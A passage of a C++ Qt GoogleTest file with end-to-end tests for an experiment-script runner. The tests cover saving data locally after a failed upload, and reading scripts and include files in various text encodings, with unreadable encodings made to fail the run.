            EXPECT_EQ(outcome.exitCode, 1) << outcome.err.toStdString();
            const QList<testsupport::PeerRequest> requests = http.requests().mid(requestsBefore);
            ASSERT_FALSE(requests.isEmpty());
            const QUrl target(requests.last().target());
            EXPECT_EQ(target.path(), QStringLiteral("/my folder/main \u00fc_raw.vtdat"));
            EXPECT_EQ(QUrlQuery(target).queryItemValue(QStringLiteral("AltName"), QUrl::FullyDecoded), c.dataName);
            EXPECT_TRUE(QDir(copies).entryList(QDir::Files).isEmpty())
                << QDir(copies).entryList(QDir::Files).join(QLatin1Char(' ')).toStdString();
            continue;
        }
        EXPECT_EQ(outcome.exitCode, 0) << outcome.err.toStdString();
        // The one file below the copies' folder, named by the decoded name, the run's time and the suffix.
        QStringList files;
        QDirIterator it(copies, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
        while (it.hasNext())
            files << it.next();
        ASSERT_EQ(files.size(), 1) << files.join(QLatin1Char(' ')).toStdString() << outcome.err.toStdString();
        const QString copy = files.first();
        EXPECT_EQ(QFileInfo(copy).absolutePath(), copies);
        EXPECT_TRUE(QRegularExpression(QStringLiteral("^%1\\.\\d{4}(-\\d\\d){5}-\\d{3}\\.vtdat$")
                                           .arg(QRegularExpression::escape(c.dataName)))
                        .match(QFileInfo(copy).fileName())
                        .hasMatch())
            << QFileInfo(copy).fileName().toStdString();
        EXPECT_TRUE(outcome.err.contains(QStringLiteral("The data were saved locally to '%1'.").arg(copy)))
            << outcome.err.toStdString();
        EXPECT_EQ(testsupport::readDataFile(copy).records.size(), 3);
    }
    if (!ftpUp)
        GTEST_SKIP() << "vsftpd cannot run here: " << ftp.error().toStdString();
}

// A byte-order mark decides how a script or an include is read, whatever its suffix says; a file whose
// text no encoding reads (UTF-16 without its mark, Latin-1 in a current-format file) is said to be so
// by its name, on the console and in the log, and nothing runs.
TEST_F(ScriptLocationsEndToEnd, AByteOrderMarkDecidesTheEncodingAndTextThatCannotBeReadFailsTheRun)
{
    const QString value = QStringLiteral("caf\u00e9 \u20ac");
    const QString values = QStringLiteral("<values>\n/v = \"%1\"\n</values>\n").arg(value);
    const QString rest = QStringLiteral("<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1 = t]\n</block>\n"
                                        "<data>\n/columns = (trialnum, values.v)\n</data>\n");
    enum Form { Utf16Le, Utf16Be, Utf16LeUnmarked, Utf16BeUnmarked, Utf8Marked, Latin1, Utf16LeUnpaired, Utf32LeAbove, Utf8MarkedInvalid };
    // The text as UTF-32LE with its mark, a code point above U+10FFFF after the value's first letters.
    const auto utf32Above = [](const QString& text) {
        QByteArray bytes("\xff\xfe\x00\x00", 4);
        const auto append = [&bytes](quint32 value) {
            for (int shift = 0; shift < 32; shift += 8)
                bytes.append(char((value >> shift) & 0xFF));
        };
        const int at = text.indexOf(QStringLiteral("caf")) + 3;
        for (int i = 0; i < text.size(); ++i) {
            if (i == at)
                append(0x110000);
            append(text.at(i).unicode());
        }
        return bytes;
    };
    const auto encoded = [&](const QString& text, Form form) {
        switch (form) {
        case Utf16LeUnpaired: return utf16(QString(text).replace(QStringLiteral("caf"), QStringLiteral("caf") + QChar(0xD800)), true, true);
        case Utf32LeAbove: return utf32Above(text);
        case Utf8MarkedInvalid: return QByteArray("\xef\xbb\xbf") + QString(text).toUtf8().replace("caf", "caf\xc3\x28");
        case Utf16Le: return utf16(text, true, true);
        case Utf16Be: return utf16(text, false, true);
        case Utf16LeUnmarked: return utf16(text, true, false);
        case Utf16BeUnmarked: return utf16(text, false, false);
        case Utf8Marked: return QByteArray("\xef\xbb\xbf") + text.toUtf8();
        case Latin1: return text.toLatin1();
        }
        return QByteArray();
    };
    const struct {
        const char* name;
        bool include;      // the values in an include of a UTF-8 script; else the script itself so encoded
        const char* suffix;
        Form form;
        bool reads;
    } cases[] = {
        {"script, UTF-16LE under .exp", false, "exp", Utf16Le, true},
        {"script, UTF-16BE under .exp", false, "exp", Utf16Be, true},
        {"script, UTF-8 with its mark under .exp", false, "exp", Utf8Marked, true},
        {"script, UTF-16LE under .vtx", false, "vtx", Utf16Le, true},
        {"script, unmarked UTF-16LE under .exp", false, "exp", Utf16LeUnmarked, false},
        {"script, unmarked UTF-16LE under .vtx", false, "vtx", Utf16LeUnmarked, false},
        {"script, Latin-1 under .vtx", false, "vtx", Latin1, false},
        {"script, UTF-16LE with an unpaired surrogate", false, "vtx", Utf16LeUnpaired, false},
        {"script, UTF-32LE with a code point above U+10FFFF", false, "vtx", Utf32LeAbove, false},
        {"script, UTF-8 with its mark and a faulty sequence", false, "vtx", Utf8MarkedInvalid, false},
        {"include, UTF-16LE with an unpaired surrogate", true, "exp", Utf16LeUnpaired, false},
        {"include, UTF-16LE under .txt", true, "txt", Utf16Le, true},
        {"include, UTF-16BE under .exp", true, "exp", Utf16Be, true},
        {"include, UTF-16BE under .vtx", true, "vtx", Utf16Be, true},
        {"include, unmarked UTF-16LE under .txt", true, "txt", Utf16LeUnmarked, false},
        {"include, unmarked UTF-16BE under .exp", true, "exp", Utf16BeUnmarked, false},
    };
    for (int i = 0; i < int(std::size(cases)); ++i) {
        const auto& c = cases[i];
        SCOPED_TRACE(c.name);
        const QString base = QStringLiteral("c%1").arg(i);
        QString script = base + QLatin1Char('.') + QLatin1String(c.include ? "vtx" : c.suffix);
        QString unreadable = dir.filePath(script);
        if (c.include) {
            const QString include = QStringLiteral("inc%1.%2").arg(i).arg(QLatin1String(c.suffix));
            write(include, encoded(values, c.form));
            write(script, QStringLiteral("<include>\n/file = \"%1\"\n</include>\n").arg(include).toUtf8() + rest.toUtf8());
            unreadable = dir.filePath(include);
        } else {
            write(script, encoded(values + rest, c.form));
        }
        // A legacy script writes legacy data files.
        const QString data = base + QLatin1String(script.endsWith(QLatin1String(".exp")) ? "_raw.dat" : "_raw.vtdat");
        const testsupport::RunOutcome outcome = run(script);
        if (c.reads) {
            EXPECT_EQ(outcome.exitCode, 1) << outcome.err.toStdString();
            const QList<QHash<QString, QString>> rows = records(data);
            ASSERT_EQ(rows.size(), 1) << outcome.err.toStdString();
            EXPECT_EQ(rows.first().value(QStringLiteral("values.v")), value);
        } else {
            expectFailedWith(outcome, QStringLiteral("Could not find a valid encoding for: '%1'.").arg(unreadable));
            EXPECT_FALSE(log().contains(QStringLiteral("Script completed successfully."))) << log().toStdString();
            EXPECT_FALSE(QFileInfo::exists(dir.filePath(data)));
        }
    }
}
